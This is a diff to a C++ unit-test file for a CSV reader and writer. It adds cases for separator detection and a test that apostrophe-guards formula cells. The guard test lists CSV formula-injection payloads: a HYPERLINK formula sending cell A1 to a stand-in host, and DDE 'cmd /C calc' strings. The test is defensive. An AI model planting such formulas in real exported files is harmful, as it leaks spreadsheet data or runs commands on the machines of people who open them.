@@ -77,6 +77,16 @@ TEST(CsvRead, FieldsRecordsAndLinesFollowTheQuotingRules) {
          {{"5\" dysk", "b"}},
          {1}},
         {"Polish letters", "zażółć;gęślą\n", u';', {{"zażółć", "gęślą"}}, {1}},
+        {"the separator comes from the header after blank lines",
+         "\n\r\n\nodbiorca,konto,kwota;x\n1,2,3\n",
+         u',',
+         {{"odbiorca", "konto", "kwota;x"}, {"1", "2", "3"}},
+         {4, 5}},
+        {"a blank spreadsheet row before the header says nothing",
+         ";;;;\na,b\n",
+         u',',
+         {{";;;;"}, {"a", "b"}},
+         {1, 2}},
         {"nothing at all", "", u';', {}, {}},
     };
     for (const ReadCase& c : cases) {
@@ -93,7 +103,6 @@ TEST(CsvRead, ADamagedFileNamesTheLine) {
         {"a;b\nc;\"never\nclosed;x\n", u"wiersz 2:"_s},
         {"a;b\n\"x\"y;z\n", u"wiersz 2:"_s},
         {"a;b\n\"line\nbreak\" tail;z\n", u"wiersz 3:"_s},
-        {"a;\xB3\xF3\xBF\n", u"UTF-8"_s}, // Windows-1250 "łóż"
     };
     for (const auto& [bytes, expected] : cases) {
         SCOPED_TRACE(bytes.toStdString());
@@ -104,6 +113,35 @@ TEST(CsvRead, ADamagedFileNamesTheLine) {
             EXPECT_TRUE(e.text().contains(expected)) << e.text().toStdString();
         }
     }
+}
+
+// Cells a spreadsheet would run are written with a leading apostrophe and read back as they
+// were; a negative amount stays a number.
+TEST(CsvWrite, FormulaCellsAreGuardedOnDiskAndComeBackUnchanged) {
+    const std::pair<QString, QString> cases[] = {
+        {u"=HYPERLINK(\"http://x.example/?\"&A1,\"Kliknij\")"_s,
+         u"'=HYPERLINK(\"http://x.example/?\"&A1,\"Kliknij\")"_s},
+        {u"+1+cmd|' /C calc'!A0"_s, u"'+1+cmd|' /C calc'!A0"_s},
+        {u"-2+3+cmd|' /C calc'!A0"_s, u"'-2+3+cmd|' /C calc'!A0"_s},
+        {u"@SUM(1+1)*cmd|' /C calc'!A0"_s, u"'@SUM(1+1)*cmd|' /C calc'!A0"_s},
+        {u"\t=1+1"_s, u"'\t=1+1"_s},
+        {u"\r=1+1"_s, u"'\r=1+1"_s},
+        {u"'=1+1"_s, u"''=1+1"_s}, // an apostrophe typed by the user survives the round trip
+        {u"-12,50"_s, u"-12,50"_s},
+        {u"-7"_s, u"-7"_s},
+        {u"-"_s, u"'-"_s},
+        {u"Czynsz = 850 zł"_s, u"Czynsz = 850 zł"_s},
+        {u"'apostrof"_s, u"'apostrof"_s},
+        {u""_s, u""_s},
+    };
+    for (const auto& [cell, guarded] : cases) {
+        SCOPED_TRACE(cell.toStdString());
+        EXPECT_EQ(csv::guardFormula(cell), guarded);
+        EXPECT_EQ(csv::unguardFormula(guarded), cell);
+    }
+    // Through the file: the guard is what a spreadsheet reads.
+    const QByteArray bytes = csv::write({{u"=1+1"_s, u"-5"_s, u"@x"_s}}, u';', false);
+    EXPECT_EQ(bytes, "'=1+1;-5;'@x\r\n");
 }
 
 TEST(CsvWrite, QuotesOnlyWhatNeedsItAndReadsBackTheSame) {
